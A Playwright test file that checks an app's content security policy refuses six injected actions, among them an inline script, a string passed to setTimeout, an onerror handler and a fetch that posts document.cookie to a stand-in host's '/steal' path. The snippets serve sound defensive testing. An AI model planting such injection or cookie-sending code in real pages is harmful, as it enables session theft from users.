/*
 * Runs six forbidden actions in the loaded app, one test each, and checks that the content policy
 * blocks them. Every case pairs a function run inside the page with the exact report expected in
 * the list kept by trackPageErrors.
 */
import { expect, test } from '@playwright/test';
import { openHome, pwned, serveApp, storeConsent, trackPageErrors } from './support';

const service = serveApp();
const foreign = 'https://foreign.test';

/**
 * The host comes in as an argument because page.evaluate sends the function's source to the
 * browser, where this module's constants do not exist.
 */
type Attempt = (foreign: string) => void;

/** What a payload that got past the sanitiser would try, what the policy refuses, and its report. */
const attempts: [string, Attempt, string][] = [
  [
    'an inline script',
    () => {
      const script = document.createElement('script');
      script.textContent = 'window.__pwned = 1';
      document.body.append(script);
    },
    'script-src-elem inline',
  ],
  [
    'a text run as code',
    () => {
      setTimeout('window.__pwned = 1');
    },
    'script-src eval',
  ],
  [
    'an inline handler',
    () => {
      const img = document.createElement('img');
      img.setAttribute('onerror', 'window.__pwned = 1');
      // The failed load is what would fire the handler.
      img.src = 'missing.png';
      document.body.append(img);
    },
    'script-src-attr inline',
  ],
  [
    'a picture of another host',
    (host) => {
      const img = document.createElement('img');
      img.src = `${host}/p.png`;
      document.body.append(img);
    },
    `img-src ${foreign}/p.png`,
  ],
  [
    'a request to another host',
    (host) => {
      // The refused fetch rejects; without the catch that could surface as a second error beside
      // the report.
      void fetch(`${host}/steal`, { method: 'POST', body: document.cookie }).catch(() => undefined);
    },
    `connect-src ${foreign}/steal`,
  ],
  [
    'a base address of another host',
    (host) => {
      const base = document.createElement('base');
      base.href = `${host}/`;
      document.head.append(base);
    },
    `base-uri ${foreign}/`,
  ],
];

for (const [what, attempt, report] of attempts) {
  test(`the content policy refuses ${what} and the journey hears of it`, async ({ page }) => {
    const errors = trackPageErrors(page);
    await storeConsent(page);
    await openHome(page, service.url());
    // An empty list here ties the report below to the attempt alone.
    expect(errors).toEqual([]);
    await page.evaluate(attempt, foreign);
    await expect.poll(() => errors).toEqual([`content policy refused: ${report}`]);
    expect(await pwned(page)).toBeUndefined();
  });
}
